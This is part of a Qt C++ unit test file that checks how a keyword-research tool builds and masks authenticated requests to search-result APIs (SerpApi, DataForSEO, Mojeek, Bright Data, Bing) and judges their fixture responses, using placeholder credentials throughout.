    QTest::newRow("Basic sign-in with a key without colon")
        << QByteArray(R"("headers":{"Authorization":"Basic {key:basic}"})")
        << QByteArray(R"("url":"https://e.test/s?q={keyword}")") << QByteArray("x") << QByteArray("secretkey")
        << QByteArray() << QByteArray() << QByteArray() << QByteArray() << QByteArray()
        << QString("The key must have the form login:password for this profile.");
    QTest::newRow("key with a line break in a header")
        << QByteArray(R"("headers":{"X-Key":"{key}"})") << QByteArray(R"("url":"https://e.test/s?q={keyword}")")
        << QByteArray("x") << QByteArray("a\r\nb") << QByteArray() << QByteArray() << QByteArray() << QByteArray()
        << QByteArray() << QString("The key holds control characters.");
}

void TestProfileFormat::requestTemplates()
{
    QFETCH(QByteArray, profile);
    QFETCH(QByteArray, query);
    QFETCH(QByteArray, keyword);
    QFETCH(QByteArray, key);
    QFETCH(QByteArray, method);
    QFETCH(QByteArray, url);
    QFETCH(QByteArray, headers);
    QFETCH(QByteArray, contentType);
    QFETCH(QByteArray, body);
    QFETCH(QString, error);
    const QByteArray json = R"({"name":"p","count":{"json":"/n"},"queries":[{"column":"total",)" + query + "}]" +
                            (profile.isEmpty() ? "" : "," + profile) + "}";
    const TEngineProfile parsed = Parse(json);
    QCOMPARE(parsed.Queries.size(), size_t(1));
    const TBuiltRequest built = BuildProfileRequest(parsed, parsed.Queries[0], keyword, key);
    QCOMPARE(built.ErrorText, error);
    if (!error.isEmpty()) return;
    const THttpRequest& request = *built;
    QCOMPARE(request.Method, method);
    QCOMPARE(request.Url, url);
    QCOMPARE(HeadersText(request), headers);
    QCOMPARE(request.ContentType, contentType);
    QCOMPARE(request.Body, body);
    QVERIFY(request.CarriesSecret);
    QVERIFY(!request.ShownUrl.contains(QString::fromUtf8(key)));
}

void TestProfileFormat::readTimeoutOfTheQuestions_data()
{
    QTest::addColumn<QByteArray>("field"); // added to a profile with one total question
    QTest::addColumn<int>("seconds");      // the read time-out of its questions
    QTest::newRow("default") << QByteArray() << 60;
    QTest::newRow("one second") << QByteArray(R"(,"timeout":1)") << 1;
    QTest::newRow("a day") << QByteArray(R"(,"timeout":86400)") << 86400;
    QTest::newRow("google-classic") << QByteArray("classic") << NoReadTimeout;
}

// Every question of the profile is sent with its time-out: the question, and a key check too,
// go through PrepareQuestion.
void TestProfileFormat::readTimeoutOfTheQuestions()
{
    QFETCH(QByteArray, field);
    QFETCH(int, seconds);
    const TEngineProfile profile =
        field == "classic" ? ClassicEngineProfile("e.test")
                           : Parse(R"({"name":"p","queries":[{"column":"total","url":"http://e.test/?q={keyword}"}],)"
                                   R"("count":{"json":"/n"})" +
                                   field + "}");
    QVERIFY(!profile.Queries.empty());
    TBuiltRequest built = BuildProfileRequest(profile, profile.Queries[0], "red shoes", {});
    QVERIFY2(built, qPrintable(built.ErrorText));
    PrepareQuestion(*built, profile);
    QCOMPARE(built->ReadTimeoutSeconds, seconds);
}

void TestProfileFormat::requestIdentityKeepsItsBytes_data()
{
    QTest::addColumn<QByteArray>("fields"); // the total question's fields beside its column
    QTest::addColumn<QByteArray>("keyword");
    QTest::addColumn<QByteArray>("key");
    QTest::addColumn<QByteArray>("identity"); // SHA-256 of the length-prefixed wire parts, in hex
    QTest::newRow("GET, keyword in the address")
        << QByteArray(R"("url":"http://e.test/s?q={keyword}")") << QByteArray("red shoes") << QByteArray()
        << QByteArray("1c61f74f6b7d2b75a7f27cc3b8b084b0849f4449993de1ad56854a2845386aa6");
    QTest::newRow("GET, key in a header that replaces a fixed one")
        << QByteArray(
               R"("url":"https://e.test/s?q={keyword}","headers":{"X-API-Key":"{key}","Cache-Control":"max-age=0"})")
        << QByteArray("caf\xC3\xA9 100%") << QByteArray("k+1")
        << QByteArray("b1c8dd6b0be80749864bf72c56acdb1aa73b07b4363d119b8537dd3b9eadfdc6");
    QTest::newRow("POST JSON") << QByteArray(
                                      R"("url":"https://e.test/post","method":"POST","body":{"q":"{keyword}","n":2})")
                               << QByteArray("say \"hi\"") << QByteArray()
                               << QByteArray("e56732df0cb8e43c37263abd442bfc0075a54cc912c892e02d76bd2496e9bf14");
    QTest::newRow("POST form with the key")
        << QByteArray(R"("url":"https://e.test/f","method":"POST","form":{"q":"{keyword}","k":"{key}"})")
        << QByteArray("a&b") << QByteArray("s3cr")
        << QByteArray("efdc75b81c5cc4ebc80c06a08be8c9b6bdb1b898415e4b41513e1d7dfc4f7d5f");
}

// Answers are recorded and not bought twice by the identity of their request: the same question
// must keep the same identity from one version of the program to the next.
void TestProfileFormat::requestIdentityKeepsItsBytes()
{
    QFETCH(QByteArray, fields);
    QFETCH(QByteArray, keyword);
    QFETCH(QByteArray, key);
    QFETCH(QByteArray, identity);
    const TEngineProfile profile =
        Parse(R"({"name":"p","count":{"json":"/n"},"queries":[{"column":"total",)" + fields + "}]}");
    QVERIFY(!profile.Queries.empty());
    QCOMPARE(QuestionRequestIdentity(profile, profile.Queries[0], keyword, key).toHex(), identity);
}

void TestProfileFormat::twoStepCore()
{
    const TEngineProfile profile =
        Parse(R"({"name":"q","method":"POST","headers":{"Authorization":"Basic {key:basic}"},"count":{"json":"/n"},)"
              R"("queries":[{"column":"total","url":"https://e.test/post","body":[{"keyword":"{keyword}"}]}],)"
              R"("twoStep":{"taskId":"/tasks/0/id","result":"https://e.test/get/{task}?k={key:login}",)"
              R"("pending":{"json":"/tasks/0/status_code","values":[40601,40602]},)"
              R"("ready":{"json":"/tasks/0/status_code","values":[20000]},"interval":0.05,"timeLimit":2}})");
    QVERIFY(profile.TwoStep);
    const TTwoStep& twoStep = *profile.TwoStep;
    QCOMPARE(twoStep.IntervalMs, 50);
    QCOMPARE(twoStep.TimeLimitMs, 2000);

    QCOMPARE(ReadTaskId(twoStep, R"({"tasks":[{"id":"07/1 x","status_code":20100}]})").Value, QByteArray("07/1 x"));
    const TResult<QByteArray> none = ReadTaskId(twoStep, R"({"tasks":[]})");
    QVERIFY(!none);
    QVERIFY2(none.ErrorText.contains("no task id"), qPrintable(none.ErrorText));

    const TBuiltRequest result = BuildTaskResultRequest(profile, profile.Queries[0], "07/1 x", "me:pw");
    QVERIFY2(result, qPrintable(result.ErrorText));
    QCOMPARE(result->Method, QByteArray("GET"));
    QCOMPARE(result->Url, QByteArray("https://e.test/get/07%2F1%20x?k=me"));
    QCOMPARE(result->ShownUrl, QStringLiteral("https://e.test/get/07%2F1%20x?k=***"));
    QCOMPARE(HeadersText(*result), QByteArray("Authorization: Basic bWU6cHc="));
    QVERIFY(result->Body.isEmpty() && result->CarriesSecret);

    QCOMPARE(int(JudgeTaskAnswer(twoStep, R"({"tasks":[{"status_code":40602}]})").Value), int(TTaskState::NotYet));
    QCOMPARE(int(JudgeTaskAnswer(twoStep, R"({"tasks":[{"status_code":40601}]})").Value), int(TTaskState::NotYet));
    QCOMPARE(int(JudgeTaskAnswer(twoStep, R"({"tasks":[{"status_code":20000}]})").Value), int(TTaskState::Ready));
    const TTaskAnswer failed = JudgeTaskAnswer(twoStep, R"({"tasks":[{"status_code":40501}]})");
    QCOMPARE(int(failed.Value), int(TTaskState::Failed));
    QVERIFY2(failed.ErrorText.contains("40501"), qPrintable(failed.ErrorText));
    QCOMPARE(int(JudgeTaskAnswer(twoStep, "<html>").Value), int(TTaskState::Failed));
}

void TestProfileFormat::shippedProfiles_data()
{
    QTest::addColumn<QString>("name");
    QTest::addColumn<int>("column");
    QTest::addColumn<QByteArray>("method");
    QTest::addColumn<QByteArray>("url");
    QTest::addColumn<QByteArray>("headers");
    QTest::addColumn<QByteArray>("body");
    QTest::addColumn<QString>("answer");                              // fixture under tests/data/engines
    QTest::addColumn<QByteArray>("count");                            // "blocked" for a refusal
    const QByteArray basic = "Authorization: Basic bWVAZS50ZXN0OnB3"; // me@e.test:pw
    const QByteArray dfsUrl = "https://api.dataforseo.com/v3/serp/google/organic/live/advanced";
    const QByteArray dfsQueue = "https://api.dataforseo.com/v3/serp/google/organic/task_post";
    const auto dfsBody = [](const QByteArray& Keyword) {
        return "[{\"keyword\":\"" + Keyword + "\",\"language_code\":\"en\",\"location_code\":2840}]";
    };
    const auto bd = [](const QByteArray& Query) {
        return "{\"format\":\"raw\",\"url\":\"https://www.google.com/search?q=" + Query +
               "&brd_json=1\",\"zone\":\"serp_api1\"}";
    };
    const auto row = [](const char* Name, const char* Profile, int Column, const QByteArray& Method,
                        const QByteArray& Url, const QByteArray& Headers, const QByteArray& Body, const char* Answer,
                        const QByteArray& Count) {
        QTest::newRow(Name) << QString(Profile) << Column << Method << Url << Headers << Body << QString(Answer)
                            << Count;
    };
    row("serpapi total", "serpapi-google", 0, "GET",
        "https://serpapi.com/search.json?engine=google&q=red+shoes+100%25&api_key=me%40e.test%3Apw", {}, {},
        "serpapi-google.json", "1230000");
    row("serpapi allintitle", "serpapi-google", 4, "GET",
        "https://serpapi.com/search.json?engine=google&q=allintitle%3Ared+shoes+100%25&api_key=me%40e.test%3Apw", {},
        {}, "serpapi-google.json", "1230000");
    row("serpapi ads", "serpapi-google", 5, "GET",
        "https://serpapi.com/search.json?engine=google&q=red+shoes+100%25&api_key=me%40e.test%3Apw", {}, {},
        "serpapi-google.json", "2");
    row("serpstack inurl", "serpstack-google", 1, "GET",
        "https://api.serpstack.com/search?access_key=me%40e.test%3Apw&query=inurl%3Ared+shoes+100%25", {}, {},
        "serpstack-google.json", "45600");
    row("dataforseo live total", "dataforseo-google-live", 0, "POST", dfsUrl, basic, dfsBody("red+shoes+100%25"),
        "dataforseo-google-live.json", "789000");
    row("dataforseo live intitle", "dataforseo-google-live", 3, "POST", dfsUrl, basic,
        dfsBody("intitle%3Ared+shoes+100%25"), "dataforseo-google-live.json", "789000");
    row("dataforseo live ads", "dataforseo-google-live", 5, "POST", dfsUrl, basic, dfsBody("red+shoes+100%25"),
        "dataforseo-google-live.json", "2");
    row("dataforseo queue total", "dataforseo-google-queue", 0, "POST", dfsQueue, basic, dfsBody("red+shoes+100%25"),
        "dataforseo-google-queue.json", "789000");
    row("mojeek total", "mojeek-api", 0, "GET",
        "https://www.mojeek.com/search?fmt=json&api_key=me%40e.test%3Apw&q=red+shoes+100%25", {}, {}, "mojeek-api.json",
        "112094");
    row("mojeek allintitle, operator per word", "mojeek-api", 4, "GET",
        "https://www.mojeek.com/"
        "search?fmt=json&api_key=me%40e.test%3Apw&q=intitle%3Ared+intitle%3Ashoes+intitle%3A100%25",
        {}, {}, "mojeek-api.json", "112094");
    row("mojeek daily limit", "mojeek-api", 0, "GET",
        "https://www.mojeek.com/search?fmt=json&api_key=me%40e.test%3Apw&q=red+shoes+100%25", {}, {},
        "mojeek-api.blocked.json", "blocked");
    row("brightdata intitle", "brightdata-google", 3, "POST", "https://api.brightdata.com/request",
        "Authorization: Bearer me@e.test:pw", bd("intitle%3Ared+shoes+100%25"), "brightdata-google.json", "2340000");
    row("bing total", "bing-html", 0, "GET", "https://www.bing.com/search?q=red+shoes+100%25&setlang=en", {}, {},
        "bing-html.html", "9,870,000");
    row("bing challenge page", "bing-html", 3, "GET",
        "https://www.bing.com/search?q=intitle%3Ared+shoes+100%25&setlang=en", {}, {}, "bing-html.blocked.html",
        "blocked");
}

void TestProfileFormat::shippedProfiles()
{
    QFETCH(QString, name);
    QFETCH(int, column);
    QFETCH(QByteArray, method);
    QFETCH(QByteArray, url);
    QFETCH(QByteArray, headers);
    QFETCH(QByteArray, body);
    QFETCH(QString, answer);
    QFETCH(QByteArray, count);
    const TProfileLoad load = ReadEngineProfileFile(ENGINES_DIR "/" + name + ".json");
    QVERIFY2(load, qPrintable(load.ErrorText));
    const TEngineProfile& profile = *load;
    QCOMPARE(profile.Name, name);
    const TEngineQuery* query = profile.QueryFor(column);
    QVERIFY(query);
    const QByteArray key = "me@e.test:pw";
    const TBuiltRequest built = BuildProfileRequest(profile, *query, "red shoes 100%", key);
    QVERIFY2(built, qPrintable(built.ErrorText));
    const THttpRequest& request = *built;
    QCOMPARE(request.Method, method);
    QCOMPARE(request.Url, url);
    QCOMPARE(HeadersText(request), headers);
    QCOMPARE(request.Body, body);
    QCOMPARE(request.ContentType, QByteArray(body.isEmpty() ? "" : "application/json"));
    QCOMPARE(request.CarriesSecret, profile.NeedsKey);
    QVERIFY(!request.ShownUrl.contains("me@e.test") && !request.ShownUrl.contains("me%40e.test"));

    const TCellAnswer verdict = Judge(profile, column, ReadFixture("engines/" + answer));
    if (count == "blocked") {
        QCOMPARE(OutcomeWord(verdict.Result.Outcome), OutcomeWord(TCellOutcome::Blocked));
    } else {
        QCOMPARE(OutcomeWord(verdict.Result.Outcome), OutcomeWord(TCellOutcome::Counted));
        QCOMPARE(verdict.Text.value_or("-"), count);
    }
}

void TestProfileFormat::shippedQueueProfileTwoSteps()
{
    const TProfileLoad load = ReadEngineProfileFile(ENGINES_DIR "/dataforseo-google-queue.json");
    QVERIFY2(load, qPrintable(load.ErrorText));
    const TEngineProfile& profile = *load;
    QVERIFY(profile.TwoStep);
    const TResult<QByteArray> task =
        ReadTaskId(*profile.TwoStep, ReadFixture("engines/dataforseo-google-queue.post.json"));
    QCOMPARE(task.Value, QByteArray("07091423-1535-0066-0000-0e0e0e0e0e0e"));
    const TBuiltRequest result = BuildTaskResultRequest(profile, profile.Queries[0], *task, "me@e.test:pw");
    QVERIFY(result);
    QCOMPARE(result->Url, QByteArray("https://api.dataforseo.com/v3/serp/google/organic/task_get/advanced/"
                                     "07091423-1535-0066-0000-0e0e0e0e0e0e"));
    QCOMPARE(HeadersText(*result), QByteArray("Authorization: Basic bWVAZS50ZXN0OnB3"));
    QCOMPARE(int(JudgeTaskAnswer(*profile.TwoStep, ReadFixture("engines/dataforseo-google-queue.pending.json")).Value),
             int(TTaskState::NotYet));
    QCOMPARE(int(JudgeTaskAnswer(*profile.TwoStep, ReadFixture("engines/dataforseo-google-queue.json")).Value),
             int(TTaskState::Ready));
}

QTEST_GUILESS_MAIN(TestProfileFormat)
#include "TestProfileFormat.moc"
